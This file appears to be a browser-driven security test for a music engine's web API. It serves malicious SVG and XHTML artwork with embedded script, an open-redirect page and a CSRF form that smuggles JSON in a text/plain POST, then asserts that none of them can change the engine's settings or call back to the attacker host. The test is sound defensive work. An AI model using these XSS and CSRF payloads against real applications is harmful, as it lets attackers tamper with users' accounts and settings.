// A web page on another site tries to run script as the engine's own page (through
// artwork and feeds the engine passes on) and to change its settings, in headless
// Chromium against the real engine. The engine must not let either happen, while its
// own interface still reads and shows the same kinds of content.
import assert from "node:assert/strict";
import { createServer } from "node:http";
import { after, before, describe, test } from "node:test";
import { launchBrowser, makeProgramFolder, startEngine } from "./support.mjs";

// Another site: a second loopback address, so the browser treats it as a site of its own.
const ATTACKER_HOST = "127.0.0.2";
const PNG = Buffer.from(
  "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg==", "base64");

let engine, folder, browser, attacker;

// What runs if the engine's origin ever executes the attacker's document: it changes the
// music folder through the engine's API and tells the attacker it ran.
const payload = (label) =>
  `fetch("/api/settings",{method:"POST",headers:{"Content-Type":"application/json"},` +
  `body:JSON.stringify({musicFolder:"/stolen-${label}"})})` +
  `.finally(function(){new Image().src="${attacker.base}/ran?${label}";});`;

function startAttacker() {
  const hits = [];
  const server = createServer((request, response) => {
    const url = new URL(request.url, "http://x");
    hits.push(url.pathname + url.search);
    const send = (type, body) => { response.writeHead(200, { "Content-Type": type }); response.end(body); };
    if (url.pathname === "/evil.svg")
      return send("image/svg+xml", `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10">` +
        `<script>${payload(url.searchParams.get("as") || "svg")}</script></svg>`);
    if (url.pathname === "/evil.xhtml")
      return send("application/xhtml+xml", `<html xmlns="http://www.w3.org/1999/xhtml"><body>` +
        `<script>${payload("xhtml")}</script></body></html>`);
    if (url.pathname === "/art.png") return send("image/png", PNG);
    if (url.pathname === "/feed.xml") return send("application/rss+xml", "<rss><channel><title>Fine</title></channel></rss>");
    // A page that sends the top window wherever ?to= says.
    if (url.pathname === "/go") return send("text/html", `<script>location.href=${JSON.stringify(url.searchParams.get("to"))};</script>`);
    if (url.pathname === "/post")
      return send("text/html", `<form method="POST" enctype="text/plain" action="${engine.url}api/settings">` +
        `<input name='{"musicFolder":"/stolen-form","x":"' value='"}'></form>` +
        `<script>fetch("${engine.url}api/settings",{method:"POST",mode:"no-cors",` +
        `body:JSON.stringify({musicFolder:"/stolen-fetch"})}).finally(function(){document.forms[0].submit();});</script>`);
    response.writeHead(404).end();
  });
  return new Promise((resolve) => server.listen(0, ATTACKER_HOST, () => {
    resolve({ base: `http://${ATTACKER_HOST}:${server.address().port}`, hits, close: () => server.close() });
  }));
}

const SAFE_FOLDER = "/home/user/Music";
async function resetMusicFolder() {
  const saved = await fetch(engine.url + "api/settings", {
    method: "POST", headers: { "Content-Type": "application/json" }, body: JSON.stringify({ musicFolder: SAFE_FOLDER }),
  });
  assert.equal(saved.status, 200);
}
const musicFolder = async () => (await (await fetch(engine.url + "api/state")).json()).settings.musicFolder;
const pause = (ms) => new Promise((r) => setTimeout(r, ms));
const engineAddress = (path, target) => `${engine.url}api/media/${path}?url=${encodeURIComponent(target)}`;

// Opens the address in a fresh tab, waits for its page (or refusal) to settle, and gives
// any script that might run there time to act.
async function visit(address) {
  const page = await browser.context.newPage();
  try {
    await page.goto(address).catch(() => {});
    await page.waitForLoadState("load").catch(() => {});
    await page.waitForURL((url) => url.href.startsWith(engine.url), { timeout: 5000 }).catch(() => {});
    await page.waitForLoadState("load").catch(() => {});
    await pause(1500);
    return page.url();
  } finally {
    await page.close();
  }
}

before(async () => {
  folder = makeProgramFolder([]);
  engine = await startEngine(folder);
  attacker = await startAttacker();
  browser = await launchBrowser();
});

after(async () => {
  if (browser) await browser.close();
  if (engine) await engine.stop();
  if (attacker) attacker.close();
  if (folder) folder.remove();
});

describe("pages of other sites", { concurrency: false }, () => {
  test("cannot run script in the engine's origin by opening artwork or a feed", async () => {
    const attacks = {
      "another site opens artwork": `${attacker.base}/go?to=${encodeURIComponent(engineAddress("icon", `${attacker.base}/evil.svg`))}`,
      "another site opens a feed": `${attacker.base}/go?to=${encodeURIComponent(engineAddress("fetch", `${attacker.base}/evil.xhtml`))}`,
      // Opened by the user, not by another site: the engine serves it, but the browser
      // still may not run it as the engine's page.
      "the user opens artwork": engineAddress("icon", `${attacker.base}/evil.svg?as=typed`),
      "the user opens a feed": engineAddress("fetch", `${attacker.base}/evil.xhtml`),
    };
    const outcome = {};
    for (const [attack, address] of Object.entries(attacks)) {
      await resetMusicFolder();
      await visit(address);
      outcome[attack] = await musicFolder();
    }
    assert.deepEqual(outcome, Object.fromEntries(Object.keys(attacks).map((attack) => [attack, SAFE_FOLDER])));
    assert.deepEqual(attacker.hits.filter((hit) => hit.startsWith("/ran")), []);
  });

  test("cannot change settings by posting to the engine", async () => {
    await resetMusicFolder();
    await visit(`${attacker.base}/post`);
    assert.equal(await musicFolder(), SAFE_FOLDER);
  });

  test("may still open the player itself, and the player still reads and shows such content", async () => {
    const page = await browser.context.newPage();
    await page.goto(`${attacker.base}/go?to=${encodeURIComponent(engine.url)}`);
    await page.waitForURL((url) => url.href.startsWith(engine.url));
    await page.waitForSelector("body[data-ready]");
    const seen = await page.evaluate(async ({ feed, art }) => {
      const text = await (await fetch(feed)).text();
      const image = new Image();
      image.src = art;
      await image.decode();
      return { text, width: image.naturalWidth };
    }, { feed: engineAddress("fetch", `${attacker.base}/feed.xml`), art: engineAddress("icon", `${attacker.base}/art.png`) });
    await page.close();
    assert.match(seen.text, /<title>Fine<\/title>/);
    assert.equal(seen.width, 1);
  });
});
